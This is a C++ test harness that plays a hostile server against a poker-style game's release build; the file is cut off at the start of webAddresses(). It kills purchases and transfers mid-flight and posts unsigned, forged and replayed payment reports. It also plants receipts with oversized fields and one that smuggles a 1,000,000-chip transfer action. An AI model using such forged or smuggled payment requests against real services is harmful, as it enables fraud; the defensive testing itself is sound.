// quorvel-outside: the real game, the release build's own program, tried from outside by a hostile service.
//
// It hosts the local server here, behind hostile modes of its own, starts the game in a window of an X server of its
// own, taps and types with xdotool, and reads back only what the server, the game's window, its output and its files
// show. It tries:
//  - purchases killed at a random moment (SIGKILL, 20 times), then a start that lets the desk report what it kept:
//    each order is credited once or not at all, and nothing without a payment;
//  - chip transfers killed at a random moment (20 times), and one whose connection is cut after the server has carried
//    it out and before its reply: each transfer is carried out once, and never sent again by itself;
//  - the store's payment report posted as a player could: without a signature, with a wrong one, and a good one again;
//  - receipts kept by the thousand in the game's own folder, with duplicates, forms that name another action, a field
//    of 20 MB, one signed under another key, and behind a relay one that never gets an answer, one whose connection
//    drops and one answered after the game has given up on it: each order is credited once, the rest goes on past
//    the ones that fail, the refused one stays kept and is said, and nothing but a payment report is posted;
//  - the web pay address of the sign-in reply in every scheme and at other origins, and an activity page that goes to
//    them: the game never shows another origin's page, and no request reaches another origin;
//  - an activity page of the game's own service that sends its address, token and all, to another origin in every
//    way a page can ask for something, and one that allocates without end: nothing reaches the other origin, and the
//    page is closed with all its processes near its bound while the game goes on;
//  - an update with an entry outside its folder, refused whole, and one that carries a page, a script and layouts: the
//    game installs files and runs nothing, and reaches the lobby once the service takes the refused one back. What the
//    game printed says why it refused an archive and which entries it left out, and both are reported;
//  - texts of 1 MiB in every list the lobby shows (friends, chat, mail, notices, ranks, loudspeaker, records): every
//    string of every reply and broadcast made that long;
//  - the token, the store's key and the device id looked for in all the game printed and all the files it wrote.
// Through all of it the window is pinged every few milliseconds through the X server, from a thread of its own, and the
// longest it left a ping unanswered is its longest freeze, held against a budget of 100 ms; every start, an update's
// included, is measured apart. So are the lobby's popups as they are closed after a start, and in a purchase the
// shop's opening and the tap to the kill, each held to the same budget. The longest of each part is printed, with the
// machine's load before and after the run.
//
// Stopped by SIGTERM, SIGINT or SIGHUP, it ends the X server and the game that it started before it goes.
//
// It prints "name value" lines. QUORVEL_SEED picks the seed (1); QUORVEL_PICTURES names a folder for a picture of each
// step. It exits with 1 when a check fails.
//
//     quorvel-outside [PROGRAM]      (PROGRAM: the game, by default bin/quorvel beside this tool)

#include "../soak/Ledger.h"
#include "Relay.h"
#include "Window.h"
#include "support/ZipOf.h"

#include "../bench/Children.h"
#include "base/Fill.h"
#include "platform/Files.h"
#include "platform/paydesk/KeptReceipts.h"
#include "server/Server.h"
#include "server/Shop.h"
#include "server/SignIn.h"
#include "server/StartUp.h"
#include "stage/webpage/PageMemory.h"
#include "wire/Commands.h"
#include "wire/PayTypes.h"

#include <QCryptographicHash>
#include <QDirIterator>
#include <QFile>
#include <QGuiApplication>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMessageAuthenticationCode>
#include <QNetworkAccessManager>
#include <QNetworkReply>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>

#include <cstdio>
#include <random>
#include <sys/stat.h>

namespace quorvel::outside {
namespace {

// The longest the window may leave the game unanswering: six frames at 60 a second.
constexpr double frameBudgetMs = 100;
constexpr int everyKill = 20;
constexpr Chips transferAmount = 1'000;
constexpr qsizetype hugeBytes = 1 << 20;

// Where the lobby's controls are, in the design's points.
constexpr QPoint countryUsa{310, 230}, countryOk{640, 605}, guest{980, 326};
constexpr QPoint lobbyShop{83, 670}, lobbyFriends{211, 670}, lobbyMail{467, 670}, lobbyHead{60, 45};
constexpr QPoint lobbyRanks{280, 142}, lobbyHorn{360, 132}, lobbyEvents{1003, 55}, mailNotices{636, 142};
constexpr QPoint shopFirstChips{211, 582}, shopSecondChips{490, 582}, shopHistory{1155, 110}, shopWebPay{1043, 100};
constexpr QPoint transferButton{334, 536}, transferId{614, 322}, transferAmountBox{614, 398}, transferOk{640, 556};
constexpr QPoint transferHistory{586, 152}, eventsWebTab{140, 234}, eventsPage{796, 300};
// The blue button of the lobby's "quit the game?" notice, which shows only when no other dialog is open.
constexpr QPoint quitCancel{498, 500};
constexpr QPoint besidePopups{1274, 400};
// The start's offer of an update that it may skip.
constexpr QPoint updateNow{786, 518};

int failures = 0;

void say(const QString& name, const QString& value)
{
    std::printf("%s %s\n", qPrintable(name), qPrintable(value));
    std::fflush(stdout);
}

// The machine's load over the last one, five and fifteen minutes: the stalls of a loaded machine are longer, and a
// figure is read against the load it was measured under.
QString loadAverage()
{
    QFile file("/proc/loadavg");
    if (!file.open(QIODevice::ReadOnly))
        return "unmeasured";
    const QList<QByteArray> fields = file.readAll().split(' ');
    return fields.size() < 3 ? "unmeasured" : QString::fromLatin1(fields.mid(0, 3).join(' '));
}

void check(bool holds, const QString& what)
{
    if (!holds) {
        ++failures;
        std::fprintf(stderr, "failed: %s\n", qPrintable(what));
    }
}

// QUORVEL_OUTSIDE_KILLS shortens the kills, for a look at the steps.
const int kills = [] {
    bool number = false;
    const int given = qEnvironmentVariableIntValue("QUORVEL_OUTSIDE_KILLS", &number);
    return number && given > 0 ? std::min(given, everyKill) : everyKill;
}();

quint64 seed()
{
    bool number = false;
    const quint64 given = qEnvironmentVariable("QUORVEL_SEED").toULongLong(&number);
    return number ? given : 1;
}

// Text of every script at once, as long as asked, in whole characters.
QString hugeText(qsizetype bytes)
{
    const QString piece = QString::fromUtf8("Wide text ยาวมาก 🂡 ") + QString(40, u'W');
    return piece.repeated(bytes / piece.toUtf8().size());
}

// Keys whose values the game needs as they are to go on at all: addresses, names of pictures, ids and the token.
bool keptAsIs(const QString& key)
{
    static const QStringList kept{"url", "img",  "icon", "pic", "head", "face", "token", "sign", "order",
                                  "id",  "time", "date", "act", "code", "type", "fid",   "cdn",  "path"};
    const QString lower = key.toLower();
    return std::ranges::any_of(kept, [&](const QString& part) { return lower.contains(part); });
}

// The first `left` texts made huge.
void inflate(QJsonValue& value, const QString& key, const QString& huge, int& left)
{
    if (value.isObject()) {
        QJsonObject object = value.toObject();
        for (auto at = object.begin(); at != object.end(); ++at) {
            QJsonValue inner = at.value();
            inflate(inner, at.key(), huge, left);
            at.value() = inner;
        }
        value = object;
    } else if (value.isArray()) {
        QJsonArray array = value.toArray();
        for (auto&& item : array) {
            QJsonValue inner = item;
            inflate(inner, key, huge, left);
            item = inner;
        }
        value = array;
    } else if (value.isString() && !keptAsIs(key) && left > 0) {
        bool number = false;
        value.toString().toDouble(&number);
        if (!number && !value.toString().isEmpty() && !value.toString().contains("://")) {
            value = huge;
            --left;
        }
    }
}

std::optional<quint64> readVarint(const QByteArray& bytes, qsizetype& at)
{
    quint64 value = 0;
    for (int shift = 0; shift < 64 && at < bytes.size(); shift += 7) {
        const auto byte = quint8(bytes[at++]);
        value |= quint64(byte & 0x7f) << shift;
        if (!(byte & 0x80))
            return value;
    }
    return std::nullopt;
}

void writeVarint(QByteArray& bytes, quint64 value)
{
    for (; value > 0x7f; value >>= 7)
        bytes += char(value | 0x80);
    bytes += char(value);
}

bool isText(const QByteArray& bytes)
{
    if (bytes.isEmpty())
        return false;
    const QString text = QString::fromUtf8(bytes);
    if (text.toUtf8() != bytes)
        return false;
    return std::ranges::all_of(text, [](QChar c) { return c >= u' ' || c == u'\n'; });
}

// The fields of a protocol-buffers message with every text made huge; nothing when the bytes are no message.
std::optional<QByteArray> inflateMessage(const QByteArray& bytes, const QByteArray& huge, int& left, int depth = 0)
{
    QByteArray out;
    qsizetype at = 0;
    while (at < bytes.size()) {
        const auto tag = readVarint(bytes, at);
        if (!tag || (*tag >> 3) == 0)
            return std::nullopt;
        const int wire = int(*tag & 7);
        writeVarint(out, *tag);
        if (wire == 0) {
            const auto value = readVarint(bytes, at);
            if (!value)
                return std::nullopt;
            writeVarint(out, *value);
        } else if (wire == 1 || wire == 5) {
            const int size = wire == 1 ? 8 : 4;
            if (at + size > bytes.size())
                return std::nullopt;
            out += bytes.mid(at, size);
            at += size;
        } else if (wire == 2) {
            const auto size = readVarint(bytes, at);
            if (!size || at + qsizetype(*size) > bytes.size())
                return std::nullopt;
            const QByteArray inner = bytes.mid(at, qsizetype(*size));
            at += qsizetype(*size);
            const bool looksLikeAddress = inner.contains("://") || inner.contains(".png") || inner.contains(".jpg");
            const bool text = isText(inner) && !looksLikeAddress;
            std::optional<QByteArray> nested =
                !text && depth < 8 ? inflateMessage(inner, huge, left, depth + 1) : std::nullopt;
            const QByteArray value = text && left > 0 ? (--left, huge) : nested.value_or(inner);
            writeVarint(out, quint64(value.size()));
            out += value;
        } else {
            return std::nullopt;
        }
    }
    return out;
}

// What the server says of a transfer or an order, read back from its accounts.
struct Books {
    qsizetype ordersPlaced = 0;
    qsizetype ordersPaid = 0;
    Chips chips = 0;
    Chips received = 0;
};

class Outside {
public:
    explicit Outside(const QString& program);
    int run();

private:
    server::Player& buyer() const { return *m_server.accounts.find(m_uid); }
    Books books() const;
    void watchServer();
    bool start(const QProcessEnvironment& extra = {});
    void firstStart();
    bool dismissPopups();
    bool tapPopupsAway();
    bool quitNoticeUp() const;
    void stop();

    void purchases();
    void storeReports();
    void keptReceipts();
    void topUp();
    void transfers();
    bool openTransfer();
    int transfersDone() const;
    void cutTransfer();
    void hugeLists();
    void webAddresses();
    void hostilePages();
    // Shows the activity page in the running game, as a player opens it, and leaves it up for that long.
    void openActivityPage(int millis);
    void pageUpdate();
    void secrets();
    void linkedCacheFolder();
    void pipesForPictures();
    void picturesCutWhileStarting();
    void frames(const QString& part);
    // Taps soon at `at` and kills the game at a moment of `moments` after it, the wait until then counted as `part`.
    void killAfterTap(QPoint at, std::uniform_int_distribution<int>& moments, const QString& part);

    int post(const Query& form);

    std::mt19937 m_random{std::mt19937::result_type(seed())};
    QTemporaryDir m_folder;
    QByteArray m_storeKey;
    SystemClock m_clock;
    server::Server m_server;
    Ledger m_ledger{m_server};
    bench::VirtualDisplay m_display;
    Pings m_pings{m_display.display};
    Window m_window;
    QTcpServer m_foreign;
    QNetworkAccessManager m_network;

    Uid m_uid = 0;
    Uid m_receiver = 0;
    int m_signIns = 0;
    QStringList m_tokens;
    QString m_deviceId;
    std::map<QString, int> m_asked;
    // The web API's posts by action.
    std::map<QString, int> m_posted;
    std::vector<Query> m_goodReports;
    int m_foreignHits = 0;
    bool m_cutNextTransfer = false;
    bool m_huge = false;
    QString m_webPay;
    // The longest wait for a frame in each part of the run.
    std::map<QString, double> m_stalls;
    Lifetime m_lifetime;
};

QByteArray randomKey()
{
    QByteArray key(32, Qt::Uninitialized);
    std::random_device device;
    for (char& byte : key)
        byte = "0123456789abcdef"[device() % 16];
    return key;
}

Outside::Outside(const QString& program)
    : m_storeKey(randomKey()), m_server(m_clock, {.accountsFile = m_folder.filePath("accounts.json"),
                                                  .pictureFolder = m_folder.filePath("pictures"),
                                                  .seed = seed(),
                                                  .storeKey = m_storeKey}),
      m_window(program, m_display.display, m_folder.filePath("home"), m_server.web.base())
{
    m_window.setPictures(qEnvironmentVariable("QUORVEL_PICTURES"));
    // The desk approves every payment and signs its report with the store's key, as a phone's store would.
    m_window.always.insert("QUORVEL_PAY", "approve");
    m_window.always.insert("QUORVEL_STORE_KEY", QString::fromLatin1(m_storeKey));
    // Another origin on this machine: whatever reaches it has left the game's own service.
    m_foreign.listen(QHostAddress::LocalHost);
    QObject::connect(&m_foreign, &QTcpServer::newConnection, [this] {
        while (QTcpSocket* socket = m_foreign.nextPendingConnection()) {
            ++m_foreignHits;
            socket->write(
                "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 20\r\n\r\n<h1>elsewhere</h1>\r\n");
            socket->disconnectFromHost();
        }
    });
    watchServer();
}

void Outside::watchServer()
{
    m_server.module<server::SignIn>().replying.listen(m_lifetime, [this](server::Player& player, QJsonObject& data) {
        if (player.loginType == 0 && player.uid != m_receiver) {
            ++m_signIns;
            m_uid = player.uid;
            m_tokens.append(data["token"].toString());
            if (!m_webPay.isEmpty())
                data["urlWebpay"] = m_webPay;
        }
    });
    // Around the ledger, which audits every request.
    const auto ledgerPackets = m_server.hall.aroundEach;
    m_server.hall.aroundEach = [this, ledgerPackets](server::Player& player, const Packet& packet,
                                                     const Callback& handle) {
        const QString action = server::queryOf(packet).action();
        ++m_asked[action];
        if (action == "pay.goldBusiness" && std::exchange(m_cutNextTransfer, false)) {
            // Carried out, and its reply lost with the connection.
            m_server.hall.setSilent(true);
            ledgerPackets(player, packet, handle);
            QTimer::singleShot(0, [this] {
                m_server.hall.dropConnections();
                m_server.hall.setSilent(false);
            });
            return;
        }
        ledgerPackets(player, packet, handle);
    };
    const auto ledgerPosts = m_server.web.aroundEach;
    m_server.web.aroundEach = [this, ledgerPosts](const Query& form, const std::function<void()>& handle) {
        ++m_posted[form.action()];
        const bool report = form.action() == "pay.notify";
        const qsizetype paid = report ? books().ordersPaid : 0;
        ledgerPosts(form, handle);
        if (report && books().ordersPaid > paid)
            m_goodReports.push_back(form);
    };
    m_server.hall.rewriting = [this](Packet& packet) {
        if (!m_huge || packet.cmd() == CMD::SERVER_LOGIN_SUCCESS || packet.cmd() == CMD::SERVER_LOGIN_FAILED)
            return;
        static const QString huge = hugeText(hugeBytes);
        // Six texts of each packet, so that it stays within what the game joins of a long message.
        int left = 6;
        if (const QJsonDocument json = QJsonDocument::fromJson(packet.readPb()); json.isObject()) {
            QJsonValue value = json.object();
            inflate(value, {}, huge, left);
            packet =
                Packet(packet.cmd(), QJsonDocument(value.toObject()).toJson(QJsonDocument::Compact), packet.dataType());
        } else if (const auto inflated = inflateMessage(packet.readPb(), huge.toUtf8(), left)) {
            packet = Packet(packet.cmd(), *inflated, packet.dataType());
        }
    };
}

Books Outside::books() const
{
    Books books;
    if (const server::Player* player = m_uid ? m_server.accounts.find(m_uid) : nullptr) {
        const QJsonObject orders = player->extras["orders"].toObject();
        books.ordersPlaced = orders.size();
        books.ordersPaid = std::ranges::count_if(
            orders, [](const QJsonValue& order) { return order.toObject()["state"].toString() == "paid"; });
        books.chips = player->money();
    }
    if (const server::Player* receiver = m_receiver ? m_server.accounts.find(m_receiver) : nullptr)
        books.received = receiver->money();
    return books;
}

void Outside::frames(const QString& part)
{
    double& longest = m_stalls[part];
    longest = std::max(longest, m_pings.longest());
    m_pings.reset();
}

void Outside::killAfterTap(QPoint at, std::uniform_int_distribution<int>& moments, const QString& part)
{
    m_window.tapSoon(at.x(), at.y());
    pause(moments(m_random));
    frames(part);
    m_pings.stop();
    m_window.kill();
}

// Signs in with what the game saved, and clears the lobby's popups; whether the lobby is there.
bool Outside::start(const QProcessEnvironment& extra)
{
    const bool ios = extra.value("QUORVEL_PLATFORM") == "ios";
    const int signedIn = m_signIns;
    m_window.start(extra);
    m_pings.watch(m_window.pid());
    if (!waitUntil([&] { return m_signIns > signedIn; }, 30'000))
        return false;
    // The start is not held to the budget: only what comes after the sign-in.
    pause(3'000);
    frames("the start");
    const bool cleared = ios ? tapPopupsAway() : dismissPopups();
    frames("the lobby's popups");
    return cleared;
}

// Where there is no back key: a tap beside a popup closes it, and beside the lobby's cards it does nothing.
bool Outside::tapPopupsAway()
{
    for (int i = 0; i < 6; ++i) {
        m_window.tap(besidePopups.x(), besidePopups.y());
        pause(1'300);
    }
    return true;
}

void Outside::firstStart()
{
    m_window.start();
    m_pings.watch(m_window.pid());
    pause(6'000);
    m_window.keepPicture("00-country");
    m_window.tap(countryUsa.x(), countryUsa.y());
    pause(500);
    m_window.tap(countryOk.x(), countryOk.y());
    pause(4'000);
    m_window.keepPicture("01-login");
    m_window.tap(guest.x(), guest.y());
    waitUntil([&] { return m_signIns > 0; }, 30'000);
    pause(4'000);
    frames("the start");
    dismissPopups();
    frames("the lobby's popups");
    m_window.keepPicture("02-lobby");
}

bool Outside::quitNoticeUp() const
{
    // No picture while the window is not up yet, or the capture failed: no notice then.
    const QImage picture = m_window.picture();
    if (!picture.valid(quitCancel))
        return false;
    const QColor at = picture.pixelColor(quitCancel);
    return at.blue() > 180 && at.red() < 120;
}

// The back key closes the top dialog; once none is left, it asks whether to quit, and once more closes that.
bool Outside::dismissPopups()
{
    for (int i = 0; i < 10; ++i) {
        m_window.key("Escape");
        pause(1'500);
        if (quitNoticeUp()) {
            m_window.key("Escape");
            pause(800);
            return true;
        }
    }
    return false;
}

void Outside::stop()
{
    frames("the lobby");
    m_pings.stop();
    m_window.kill();
}

void Outside::purchases()
{
    // From before the finger lifts to after the desk has reported the payment.
    std::uniform_int_distribution<int> moment(0, 600);
    const Books before = books();
    const int credited = m_ledger.credited();
    int killedBeforeOrder = 0, killedOrdered = 0, killedPaid = 0, reached = 0;
    for (int i = 0; i < kills; ++i) {
        if (!start())
            continue;
        ++reached;
        m_window.tap(lobbyShop.x(), lobbyShop.y());
        pause(2'500);
        frames("the shop's opening");
        if (i == 0)
            m_window.keepPicture("10-shop");
        const Books ahead = books();
        killAfterTap(shopFirstChips, moment, "a purchase");
        const Books now = books();
        if (now.ordersPlaced == ahead.ordersPlaced)
            ++killedBeforeOrder;
        else if (now.ordersPaid == ahead.ordersPaid)
            ++killedOrdered;
        else
            ++killedPaid;
    }
    // The desk reports at its next start what it kept.
    if (start()) {
        pause(int(12'000));
        frames("the lobby after the kills");
        m_window.keepPicture("11-after-purchases");
        stop();
    }
    const Books after = books();
    const qsizetype placed = after.ordersPlaced - before.ordersPlaced;
    const qsizetype paid = after.ordersPaid - before.ordersPaid;
    say("purchase_kills", QString::number(reached));
    say("purchase_killed_before_order", QString::number(killedBeforeOrder));
    say("purchase_killed_order_open", QString::number(killedOrdered));
    say("purchase_killed_after_credit", QString::number(killedPaid));
    say("purchase_orders", QString::number(placed));
    say("purchase_orders_credited", QString::number(paid));
    say("purchase_credits_heard", QString::number(m_ledger.credited() - credited));
    say("purchase_chips_gained", QString::number(after.chips - before.chips));
    check(reached == kills, "every purchase round reached the lobby");
    check(placed <= reached, "no order placed that no tap asked for");
    check(m_ledger.credited() - credited == paid, "each credited order credited once");
}

int Outside::post(const Query& form)
{
    QNetworkRequest request(QUrl(m_server.web.base() + "/api.php"));
    request.setHeader(QNetworkRequest::ContentTypeHeader, "application/x-www-form-urlencoded");
    QNetworkReply* reply = m_network.post(request, form.text());
    waitUntil([&] { return reply->isFinished(); }, 10'000);
    const auto json = QJsonDocument::fromJson(reply->readAll()).object();
    reply->deleteLater();
    return json["code"].toInt(-1);
}

// As a player could post them, knowing the order's number and the address but not the store's key.
void Outside::storeReports()
{
    server::Player& player = buyer();
    QJsonObject orders = player.extras["orders"].toObject();
    QString open;
    for (auto at = orders.begin(); at != orders.end() && open.isEmpty(); ++at) {
        if (at.value().toObject()["state"].toString() == "open")
            open = at.key();
    }
    if (open.isEmpty()) {
        // An order of the player's own that nobody pays: placed as the game places one.
        open = m_server.module<server::Shop>()
                   .placeOrder(player, Query("pay.order").add("gid", "1").add("paytype", 1))
                   .value_or(QJsonObject())["order"]
                   .toString();
    }
    const Books before = books();
    const Query unsigned_ = Query("pay.notify").add("order", open).add("amount", "35");
    const int bare = post(unsigned_);
    const QString wrong(64, u'0');
    const int forged = post(Query(unsigned_).add("sign", wrong));
    // Signed as the store would, under a key that is not the store's.
    const QString otherKey =
        QMessageAuthenticationCode::hash((open + "\n35").toUtf8(), "player's own guess", QCryptographicHash::Sha256)
            .toHex();
    const int guessed = post(Query(unsigned_).add("sign", otherKey));
    int replayed = 0;
    for (const Query& good : m_goodReports)
        replayed += post(good) == 200;
    const Books after = books();
    say("report_unsigned_code", QString::number(bare));
    say("report_wrong_sign_code", QString::number(forged));
    say("report_other_key_code", QString::number(guessed));
    say("report_replays", QString::number(m_goodReports.size()));
    say("report_replays_credited", QString::number(replayed));
    say("report_chips_gained", QString::number(after.chips - before.chips));
    check(after.ordersPaid == before.ordersPaid && after.chips == before.chips, "no report credited without the key");
    check(replayed == 0, "no report credited twice");
}

// Receipts as the desk keeps them, written into the game's folder while it is closed, and read at its next start.
void Outside::keptReceipts()
{
    constexpr int count = 2'000;
    constexpr qsizetype hugeField = 20 << 20;
    constexpr auto lateBy = 25s;
    server::Player& player = buyer();
    const QByteArray otherKey = "a store key that is not this store's";
    const auto place = [&] {
        return m_server.module<server::Shop>()
            .placeOrder(player, Query("pay.order").add("gid", "201").add("paytype", paytype::google))
            .value_or(QJsonObject())["order"]
            .toString();
    };
    const auto sign = [](const QString& order, const QByteArray& key) {
        return QString::fromLatin1(
            QMessageAuthenticationCode::hash((order + u'\n').toUtf8(), key, QCryptographicHash::Sha256).toHex());
    };
    QJsonArray kept;
    const auto keep = [&](const QString& order, const QByteArray& key, std::vector<std::pair<QString, QString>> more) {
        QJsonArray form{QJsonArray{"act", "pay.notify"}};
        for (const auto& [name, value] : more)
            form.append(QJsonArray{name, value});
        form.append(QJsonArray{"order", order});
        form.append(QJsonArray{"sign", sign(order, key)});
        kept.append(QJsonObject{{"form", form}});
    };
    // The first never gets an answer, and the next is a 20 MB order that no store made.
    const QString never = place(), huge(hugeField, u'7'), refused = place();
    keep(never, m_storeKey, {});
    keep(huge, m_storeKey, {});
    keep(refused, otherKey, {});
    QStringList credited;
    const QString padded = place(), foreign = place(), dropped = place(), late = place();
    keep(padded, m_storeKey, {{"note", QString(hugeField, u'x')}});
    keep(foreign, m_storeKey, {{"act", "pay.goldBusiness"}, {"id", QString::number(m_receiver)}, {"money", "1000000"}});
    keep(dropped, m_storeKey, {});
    keep(late, m_storeKey, {});
    credited << padded << foreign << dropped << late;
    for (int i = 0; i < count; ++i) {
        credited << place();
        keep(credited.back(), m_storeKey, {});
        // Every tenth twice.
        if (i % 10 == 0)
            kept.append(kept.last());
    }
    const QString file = m_folder.filePath("home/settings/payDeskUndelivered");
    QFile out(file);
    check(out.open(QIODevice::WriteOnly) && out.write(QJsonDocument(kept).toJson(QJsonDocument::Compact)) > 0,
          "the kept receipts written");
    out.close();

    Relay relay(quint16(QUrl(m_server.web.base()).port()), lateBy);
    relay.treat(never, Relay::Way::Hold);
    relay.treat(dropped, Relay::Way::Drop);
    relay.treat(late, Relay::Way::Late);
    const Books before = books();
    const int creditsBefore = m_ledger.credited();
    const auto postedBefore = m_posted;
    const int transfersBefore = m_asked["pay.goldBusiness"];
    const auto keptNow = [&] {
        QStringList orders;
        for (const KeptReceipt& receipt : KeptReceipts::parse(files::read(file).value_or(QByteArray())))
            orders.append(receipt.order);
        orders.sort();
        return orders;
    };
    QStringList stays{never, huge, refused};
    stays.sort();
    QProcessEnvironment extra;
    extra.insert("QUORVEL_WEB", relay.base());
    const qsizetype printedBefore = m_window.printed().size();
    QElapsedTimer took;
    took.start();
    qint64 allCredited = -1, settled = -1;
    if (start(extra)) {
        if (waitUntil([&] { return books().ordersPaid - before.ordersPaid >= credited.size(); }, 180'000))
            allCredited = took.elapsed();
        // The late answer is given up on after 20 s, and its order reported again after that.
        if (waitUntil([&] { return keptNow() == stays; }, 120'000))
            settled = took.elapsed();
        frames("kept receipts");
        m_window.keepPicture("15-after-kept-receipts");
        stop();
    }
    const Books after = books();
    const QByteArray printed = m_window.printed().mid(printedBefore);
    int otherPosts = 0;
    for (const auto& [action, posts] : m_posted) {
        const auto earlier = postedBefore.find(action);
        if (action.startsWith("pay.") && action != "pay.notify")
            otherPosts += posts - (earlier == postedBefore.end() ? 0 : earlier->second);
    }
    say("kept_receipts",
        QString::number(kept.size()) + " forms of " + QString::number(credited.size() + 3) + " orders");
    say("kept_receipts_credited", QString::number(after.ordersPaid - before.ordersPaid));
    say("kept_receipts_credits_heard", QString::number(m_ledger.credited() - creditsBefore));
    say("kept_receipts_all_credited_ms", allCredited < 0 ? "never" : QString::number(allCredited));
    say("kept_receipts_settled_ms", settled < 0 ? "never" : QString::number(settled));
    QStringList left = keptNow();
    for (QString& order : left)
        order = order.size() > 24 ? order.first(24) + "... (" + QString::number(order.size()) + " characters)" : order;
    say("kept_receipts_left", left.join(", "));
    say("kept_receipts_relay", fill("held %d, dropped %d, late %d", relay.met(Relay::Way::Hold),
                                    relay.met(Relay::Way::Drop), relay.met(Relay::Way::Late)));
    check(after.ordersPaid - before.ordersPaid == credited.size(), "every kept receipt of a paid order credited");
    check(m_ledger.credited() - creditsBefore == credited.size(), "each kept receipt's order credited once");
    check(settled >= 0, "the kept receipts left are the held, the unreportable and the refused one");
    check(relay.met(Relay::Way::Drop) == 1 && relay.met(Relay::Way::Late) == 1,
          "the relay dropped one, answered one late");
    check(printed.contains("refused the payment report of order " + refused.toUtf8()), "the refusal said");
    check(otherPosts == 0 && m_asked["pay.goldBusiness"] == transfersBefore, "nothing but payment reports sent");
}

bool Outside::openTransfer()
{
    m_window.tap(lobbyHead.x(), lobbyHead.y());
    pause(2'000);
    m_window.keepPicture("20-profile");
    m_window.tap(transferButton.x(), transferButton.y());
    pause(2'000);
    m_window.keepPicture("21-transfer");
    m_window.tap(transferId.x(), transferId.y());
    m_window.type(QString::number(m_receiver));
    m_window.tap(transferAmountBox.x(), transferAmountBox.y());
    m_window.type(QString::number(transferAmount));
    pause(300);
    m_window.keepPicture("22-transfer-filled");
    return true;
}

// What the server carried out of the transfers from the buyer: their count, from the ledger's audit.
int Outside::transfersDone() const
{
    const auto done = m_ledger.byAction().find("pay.goldBusiness");
    return done == m_ledger.byAction().end() ? 0 : done->second;
}

// Enough topped up, through the shop as a player would, for the SVIP level that transfers take.
void Outside::topUp()
{
    for (int i = 0; i < 3 && buyer().svipLevel < 1; ++i) {
        if (!start())
            continue;
        m_window.tap(lobbyShop.x(), lobbyShop.y());
        pause(2'500);
        const qsizetype paid = books().ordersPaid;
        m_window.tap(shopSecondChips.x(), shopSecondChips.y());
        waitUntil([&] { return books().ordersPaid > paid; }, 10'000);
        pause(1'000);
        stop();
    }
}

void Outside::transfers()
{
    topUp();
    // From before the finger lifts to after the reply.
    std::uniform_int_distribution<int> moment(0, 400);
    const Books before = books();
    const int doneBefore = transfersDone();
    const int askedBefore = m_asked["pay.goldBusiness"];
    int reached = 0, killedBefore = 0, killedAfter = 0;
    for (int i = 0; i < kills; ++i) {
        if (!start() || !openTransfer())
            continue;
        ++reached;
        const int done = transfersDone();
        killAfterTap(transferOk, moment, "a transfer");
        (transfersDone() > done ? killedAfter : killedBefore) += 1;
    }
    // A start after the last kill, which must send nothing by itself.
    if (start()) {
        pause(5'000);
        m_window.keepPicture("23-after-transfers");
        stop();
    }
    const Books after = books();
    const int done = transfersDone() - doneBefore;
    say("transfer_kills", QString::number(reached));
    say("transfer_killed_before", QString::number(killedBefore));
    say("transfer_killed_after", QString::number(killedAfter));
    say("transfers_sent", QString::number(m_asked["pay.goldBusiness"] - askedBefore));
    say("transfers_done", QString::number(done));
    say("transfer_chips_received", QString::number(after.received - before.received));
    check(reached == kills, "every transfer round reached the transfer");
    check(m_asked["pay.goldBusiness"] - askedBefore <= reached, "no transfer sent that no tap asked for");
    check(after.received - before.received == Chips(done) * transferAmount, "each transfer carried out once");
}

// The server carries a transfer out and the connection goes before its reply: the game must not send it again.
void Outside::cutTransfer()
{
    if (!start() || !openTransfer())
        return check(false, "the cut transfer reached the transfer");
    const Books before = books();
    const int sent = m_asked["pay.goldBusiness"];
    m_cutNextTransfer = true;
    m_window.tap(transferOk.x(), transferOk.y());
    waitUntil([&] { return m_asked["pay.goldBusiness"] > sent; }, 5'000);
    // The game reconnects and signs in by its token; what it then shows, and sends, is its own doing.
    const int signIns = m_signIns;
    waitUntil([&] { return m_signIns > signIns; }, 40'000);
    pause(8'000);
    frames("a cut transfer");
    m_window.keepPicture("24-after-cut");
    m_window.tap(transferHistory.x(), transferHistory.y());
    pause(2'000);
    m_window.keepPicture("25-after-cut-history");
    stop();
    const Books after = books();
    say("cut_signed_in_again", QString::number(int(m_signIns > signIns)));
    say("cut_transfers_sent", QString::number(m_asked["pay.goldBusiness"] - sent));
    say("cut_chips_received", QString::number(after.received - before.received));
    check(m_asked["pay.goldBusiness"] - sent == 1, "a cut transfer sent once");
    check(after.received - before.received == transferAmount, "a cut transfer carried out once");
}

// Each list the lobby opens, its every reply and broadcast carrying a text of 1 MiB.
void Outside::hugeLists()
{
    server::Player& player = buyer();
    server::Player& friendOf = *m_server.accounts.find(m_receiver);
    player.friends.insert(friendOf.uid);
    friendOf.friends.insert(player.uid);
    if (!start())
        return check(false, "the lists reached the lobby");
    m_huge = true;
    m_server.hall.announce("a big win");
    pause(2'500);
    frames("1 MiB texts: marquee");
    QStringList stalls{"marquee=" + QString::number(m_stalls["1 MiB texts: marquee"], 'f', 0)};
    struct Step {
        QString name;
        std::vector<QPoint> taps;
        int closes = 1;
    };
    const std::vector<Step> steps{
        {"friends", {lobbyFriends}},
        {"mail", {lobbyMail}},
        {"notices", {lobbyMail, mailNotices}},
        {"ranks", {lobbyRanks}},
        {"loudspeaker", {lobbyHorn}},
        {"purchase records", {lobbyShop, shopHistory}, 2},
        {"transfer records", {lobbyHead, transferButton, transferHistory}, 3},
    };
    int opened = 0;
    for (const Step& step : steps) {
        for (const QPoint& at : step.taps) {
            m_window.tap(at.x(), at.y());
            pause(2'500);
        }
        pause(2'000);
        m_window.keepPicture("30-huge-" + QString(step.name).replace(' ', '-'));
        opened += int(m_window.running());
        for (int i = 0; i < step.closes; ++i) {
            m_window.key("Escape");
            pause(1'000);
        }
        // Each list's stall apart, its closing included, so that the longest names its list.
        const QString part = "1 MiB texts: " + step.name;
        frames(part);
        stalls << QString(step.name).replace(' ', '-') + u'=' + QString::number(m_stalls[part], 'f', 0);
        if (!m_window.running())
            break;
    }
    m_huge = false;
    say("huge_stalls_ms", stalls.join(u' '));
    say("huge_lists_opened", QString::number(opened) + " of " + QString::number(steps.size()));
    say("huge_game_alive", QString::number(int(m_window.running())));
    check(m_window.running(), "the game lived through texts of 1 MiB");
    stop();
}

// The sign-in reply names the web pay's page, and the activity page goes on to another address: of every scheme,
// and at other origins. The game may show only its own service's pages.
void Outside::webAddresses()
{
